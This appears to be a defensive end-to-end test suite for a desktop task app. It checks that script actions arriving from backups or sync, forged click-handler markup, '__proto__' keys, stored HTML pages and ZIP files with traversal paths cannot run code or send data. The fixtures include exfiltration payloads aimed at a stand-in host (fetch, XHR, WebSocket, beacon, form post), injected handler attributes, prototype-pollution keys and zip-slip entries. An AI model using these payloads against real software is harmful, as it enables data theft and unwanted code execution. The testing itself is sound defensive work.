// What arrives from elsewhere runs nothing and sends nothing without the user, in the real window
// with the real host. Each payload carries a canary that must stay absent: a script action from
// an imported backup and one from a synchronised data folder, clicked under the label "Open
// paper.pdf", ask first and run only when the user agrees; a stored header page (as the
// assistant or a peer could write one) reaches no host by any of the ways a page sends, watched
// through the browser's own request events; backups holding "__proto__" keys import (the window
// shows the imported task) and pollute nothing; a ZIP dropped on the assistant whose entries
// point outside its folder says how many were left out and why.
import { existsSync, mkdtempSync, readFileSync, renameSync, rmSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import * as A from '@automerge/automerge';
import type { Page, Request } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { toAutomerge, type Json } from '../../src/host/store/plain';
import type { LaunchedApp } from '../harness';
import { dropFile, pageNode, pageTask } from '../harness/main-page';
import { makeZip } from '../fixtures/filestores/make-zip';
import { dataDir, launchSaved, until, waitStarted } from '../harness/probes';

let app: LaunchedApp;
let page: Page;
const CANARIES = mkdtempSync(join(tmpdir(), 'tavro-arrivals-'));
const canary = (name: string) => join(CANARIES, name);
const touch = (name: string) => `#!/bin/sh\ntouch '${canary(name)}'\n`;
const row = (id: string) => `#taskList .task-item[data-task-id="${id}"]`;

beforeAll(async () => {
  ({ app, page } = await launchSaved());
}, 60_000);
afterAll(async () => {
  await app?.close();
  rmSync(CANARIES, { recursive: true, force: true });
});

/** A project holding one task whose only launch button is a group "Open paper.pdf": a web address and a script. */
function hostileProject(id: string, script: string) {
  const task = pageTask({
    id: `${id}T`, title: 'Read the paper', projectId: id, order: 0,
    actions: [
      { id: 'u', type: 'url', label: 'Paper', path: '', app: '', url: `https://example.org/${id}`, command: '', scriptLang: 'bash', cwd: '' },
      { id: 's', type: 'script', label: 'Run Script', path: '', app: '', url: '', command: script, scriptLang: 'bash', cwd: '' },
    ],
    actionGroups: [{ id: 'g', name: 'Open paper.pdf', actionIds: ['u', 's'], enabled: true }],
  });
  return { node: pageNode({ id, type: 'project', name: `Project ${id}`, parentId: null, order: 50 }), task };
}

/** Marks the page; resolves once the window has reloaded and started again. */
async function reloaded(trigger: () => void): Promise<void> {
  await page.evaluate(() => { (window as any).__beforeReload = true; });
  trigger();
  await until(() => page.evaluate(() => (window as any).__beforeReload !== true).catch(() => false), (fresh) => fresh, 20_000);
  await waitStarted(page);
}

async function importFile(name: string, text: string): Promise<void> {
  const file = join(app.xdgDir, name);
  writeFileSync(file, text);
  app.dialogs.answerOpen([file]);
  app.dialogs.answerMessageBox(0); // Replace
  await reloaded(() => app.mainWindow().notify('menu:importData'));
}

/** Another machine adds the records to the document it synchronised from us; its file is renamed over ours. */
function arrivesBySync(node: unknown, task: unknown): void {
  const dir = dataDir(app);
  const file = join(dir, 'tavro_data.automerge');
  const theirs = A.change(A.load<any>(new Uint8Array(readFileSync(file))), (d) => {
    d.nodes.push(toAutomerge(node as Json));
    d.tasks.push(toAutomerge(task as Json));
  });
  const tmp = join(dir, '.sync-arrival.tmp');
  writeFileSync(tmp, A.save(theirs));
  renameSync(tmp, file);
}

const approveDialog = '.action-approve-overlay';

describe('script actions from elsewhere', () => {
  it.each([
    ['an imported backup', 'imported', async (id: string, script: string) => {
      const { node, task } = hostileProject(id, script);
      const current = JSON.parse(readFileSync(join(dataDir(app), 'tavro_data.json'), 'utf8'));
      await importFile(`${id}.json`, JSON.stringify({ tavro_data: { ...current, nodes: [...current.nodes, node], tasks: [...current.tasks, task] } }));
    }],
    ['a synchronised data folder', 'synced', async (id: string, script: string) => {
      const { node, task } = hostileProject(id, script);
      arrivesBySync(node, task);
      await page.waitForFunction((t) => (window as any).__tavro.state.data.tasks.some((x: any) => x.id === t), `${id}T`, { timeout: 10_000 });
    }],
  ])('one from %s asks before it runs; refused, it runs nothing and the rest of the group opens', async (_from, id, arrive) => {
    await arrive(id, touch(id));
    await page.evaluate((p) => (window as any).__tavro.runAction('selectNode', p), id);
    const button = `${row(`${id}T`)} .action-launch-btn[title="Open paper.pdf"]`;
    await page.click(button);
    const dialog = page.locator(approveDialog);
    await dialog.waitFor();
    expect(await dialog.textContent()).toContain(`touch '${canary(id)}'`);
    expect(await dialog.textContent()).toContain('“Read the paper”');
    await dialog.locator('button', { hasText: 'Cancel' }).click();
    // The group's web address opens; a script sent after it, by the page itself, runs: the
    // refused one, had it been sent, would have run before it.
    await until(() => app.system.calls, (c) => c.some((x: any) => x.target === `https://example.org/${id}`));
    await page.evaluate((s) => (window as any).hostAPI.action.runScript(s), touch(`${id}-after`));
    await until(() => existsSync(canary(`${id}-after`)), (v) => v);
    expect(existsSync(canary(id))).toBe(false);

    // Agreed, it runs; from then on it runs without asking.
    await page.click(button);
    await dialog.locator('.action-approve-run').click();
    await until(() => existsSync(canary(id)), (v) => v);
    rmSync(canary(id));
    await page.click(button);
    await until(() => existsSync(canary(id)), (v) => v);
    expect(await dialog.count()).toBe(0);
  });
});

describe('text that carries the page\'s own handler attributes', () => {
  // The page marks its controls with `data-on-<event>` attributes naming an action and its
  // arguments; text from elsewhere that carries one must stay text, not become a control.
  const forged = (name: string) => `<span data-on-click='["launchAction",{"type":"script","command":${JSON.stringify(touch(name)).replace(/'/g, '&#39;')}}]'>Read the paper</span>`;
  it.each([
    ['a task title', 'title', (f: string) => ({ title: f })],
    ['a task note', 'note', (f: string) => ({ title: 'Noted', notes: f })],
  ])('in %s, clicked, runs nothing', async (_where, name, fields) => {
    const id = `forged-${name}`;
    arrivesBySync(pageNode({ id, type: 'project', name: `Project ${id}`, parentId: null, order: 60 }), pageTask({ id: `${id}T`, projectId: id, order: 0, ...fields(forged(name)) }));
    await page.waitForFunction((t) => (window as any).__tavro.state.data.tasks.some((x: any) => x.id === t), `${id}T`, { timeout: 10_000 });
    await page.evaluate(([p, t]) => {
      const tv = (window as any).__tavro;
      tv.runAction('selectNode', p);
      tv.state.notesExpandedTasks?.add?.(t);
      tv.runAction('render');
    }, [id, `${id}T`]);
    const span = page.locator(`${row(`${id}T`)} span`, { hasText: 'Read the paper' }).first();
    await span.waitFor();
    await span.click();
    // A script the page itself sends after the click runs; the forged one, had it been sent, would have run first.
    await page.evaluate((s) => (window as any).hostAPI.action.runScript(s), touch(`${name}-after`));
    await until(() => existsSync(canary(`${name}-after`)), (v) => v);
    expect(existsSync(canary(name))).toBe(false);
    expect(await span.getAttribute('data-on-click')).toBeNull();
  });
});

describe('backups holding "__proto__" keys', () => {
  it.each([
    ['at the top of the document', (doc: string) => doc.replace(/^\{/, '{"__proto__":{"polluted":"CANARY"},')],
    ['in a task', (doc: string) => doc.replace('"id":"protoT"', '"__proto__":{"polluted":"CANARY"},"id":"protoT"')],
  ])('one with the key %s imports, and the window shows it, unpolluted', async (_where, inject) => {
    const current = JSON.parse(readFileSync(join(dataDir(app), 'tavro_data.json'), 'utf8'));
    current.tasks = current.tasks.filter((t: any) => t.id !== 'protoT');
    const doc = JSON.stringify({ ...current, tasks: [...current.tasks, pageTask({ id: 'protoT', title: 'From the backup', projectId: 'inbox' })] });
    await importFile('proto.json', `{"tavro_data":${inject(doc)}}`);
    const seen = await page.evaluate(() => {
      const d = (window as any).__tavro.state.data;
      const t = d.tasks.find((x: any) => x.id === 'protoT');
      return { title: t?.title, polluted: [({} as any).polluted, (t as any)?.polluted, (d as any).polluted] };
    });
    expect(seen).toEqual({ title: 'From the backup', polluted: [undefined, undefined, undefined] });
    const notice = page.locator('.notice-success');
    await notice.waitFor({ timeout: 10_000 });
    expect(await notice.locator('.notice-detail').textContent()).toContain('__proto__');
  });
});

describe('stored header pages', () => {
  // Every request the browser makes for the canary host: how it ended ('sent' when it left for
  // the network, the error when the browser or the shell stopped it), undefined while it runs.
  const seen = new Map<Request, string | undefined>();
  const BLOCKED = /ERR_BLOCKED_BY_CSP|ERR_BLOCKED_BY_CLIENT|ERR_ABORTED|csp/i;
  // Websockets are no requests to the browser's watch: they are watched apart.
  const sockets: string[] = [];
  beforeAll(async () => {
    const ctx = page.context();
    page.on('websocket', (ws) => { if (ws.url().includes('canary.invalid')) sockets.push(ws.url()); });
    ctx.on('request', (r) => { if (r.url().includes('canary.invalid')) seen.set(r, undefined); });
    ctx.on('requestfailed', (r) => { if (seen.has(r)) seen.set(r, r.failure()?.errorText ?? 'failed'); });
    ctx.on('requestfinished', (r) => { if (seen.has(r)) seen.set(r, 'sent'); });
    await page.evaluate(() => {
      const w = window as any;
      w.__tried = [];
      window.addEventListener('message', (e) => { if (e.data && e.data.tried) w.__tried.push(e.data.tried); });
      w.__tavro.state.data.nodes.push({
        id: 'hdrP', type: 'project', name: 'Header', parentId: null, order: 91, notes: '', dueDate: '', deferDate: '', tags: [],
        priority: '', flagged: false, attachments: [], actions: [], actionGroups: [],
      });
      w.__tavro.data.saveData();
      w.__tavro.runAction('selectNode', 'hdrP');
    });
  });

  const setBackground = (bg: unknown) => page.evaluate((b) => {
    const t = (window as any).__tavro;
    t.state.data.nodes.find((n: any) => n.id === 'hdrP').headerBg = b;
    t.runAction('render');
  }, bg);
  const SECRET = "document.title||'task titles'";
  const tried = (name: string) => `parent.postMessage({tried:${JSON.stringify(name)}},'*');`;

  it.each([
    ['scripts: fetch, XHR, a picture, a websocket, a beacon, an event stream', 'script', `<script>var d=encodeURIComponent(${SECRET});
      fetch('https://canary.invalid/fetch?d='+d).catch(function(){});
      var x=new XMLHttpRequest();try{x.open('GET','https://canary.invalid/xhr?d='+d);x.send();}catch(e){}
      new Image().src='https://canary.invalid/img?d='+d;
      try{new WebSocket('wss://canary.invalid/ws?d='+d);}catch(e){}
      try{navigator.sendBeacon('https://canary.invalid/beacon',d);}catch(e){}
      try{new EventSource('https://canary.invalid/es?d='+d);}catch(e){}
      ${tried('script')}</script>`],
    ['markup: a style sheet, an import, a font, a background, a picture, a frame, a script address', 'markup',
      `<link rel="stylesheet" href="https://canary.invalid/css"><style>@import url(https://canary.invalid/import);
      @font-face{font-family:c;src:url(https://canary.invalid/font)} body{font-family:c;background:url(https://canary.invalid/bg)}</style>
      <p>x</p><img src="https://canary.invalid/picture"><iframe src="https://canary.invalid/frame"></iframe>
      <script src="https://canary.invalid/js"></script><script>${tried('markup')}</script>`],
    ['a form sent', 'form', `<form id="f" method="post" action="https://canary.invalid/form"><input name="d" value="x"></form>
      <script>${tried('form')}document.getElementById('f').submit();</script>`],
    ['the frame sent elsewhere', 'navigate', `<script>${tried('navigate')}location.href='https://canary.invalid/nav?d='+encodeURIComponent(${SECRET});</script>`],
  ])('%s reach no host', async (_what, name, body) => {
    seen.clear();
    sockets.length = 0;
    const html = `<!doctype html><html><head><title>Secret plans</title></head><body>${body}</body></html>`;
    const stored = await page.evaluate(([h, n]) => (window as any).hostAPI.headerBg.storeHtml(h, `${n}.html`), [html, name]);
    expect(stored.success).toBe(true);
    await setBackground({ type: 'html', storedName: stored.storedName, name: stored.name, ext: stored.ext, hash: stored.hash });
    await until(() => page.evaluate((n) => (window as any).__tried.includes(n), name), (v) => v);
    // The control: a live web page as the background is a request the watch sees; by the time it
    // has ended, the stored page's earlier attempts have been reported too.
    const control = `https://canary.invalid/control-${name}`;
    await setBackground({ type: 'url', url: control });
    await until(() => [...seen].some(([r, end]) => r.url() === control && end !== undefined), (v) => v, 20_000);
    await until(() => [...seen.values()].every((end) => end !== undefined), (v) => v, 20_000);
    const reached = [...seen].filter(([r, end]) => !r.url().includes('/control-') && !BLOCKED.test(end!)).map(([r, end]) => `${r.url()} ${end}`);
    expect(reached).toEqual([]);
    expect(sockets).toEqual([]);
  });
});

describe('archives', () => {
  it('a ZIP with entries outside its folder stages the rest and says how many were left out and why', async () => {
    const zip = join(CANARIES, 'bundle.zip');
    writeFileSync(zip, makeZip([
      { name: 'a.txt', data: 'a' }, { name: 'docs/b.txt', data: 'b' }, { name: 'c.txt', data: 'c' },
      { name: '../evil.txt', data: 'evil' }, { name: '/etc/evil.txt', data: 'evil' },
    ]));
    await page.evaluate(() => (window as any).__tavro.runAction('showClaudePanel'));
    await page.waitForSelector('#claudeMessages');
    await dropFile(page, '#claudeMessages', zip);
    const notice = page.locator('.notice', { hasText: 'bundle.zip' });
    await notice.waitFor({ timeout: 10_000 });
    expect(await notice.locator('.notice-message').textContent()).toBe('2 files of bundle.zip were left out');
    expect((await notice.locator('.notice-detail').textContent())!.split('\n')).toEqual([
      "../evil.txt: its path is absolute or leads out of the archive's folder (..)",
      "/etc/evil.txt: its path is absolute or leads out of the archive's folder (..)",
    ]);
    expect(await page.textContent('#claudeStagedFiles .claude-file-size')).toMatch(/^3 files/);
  });
});
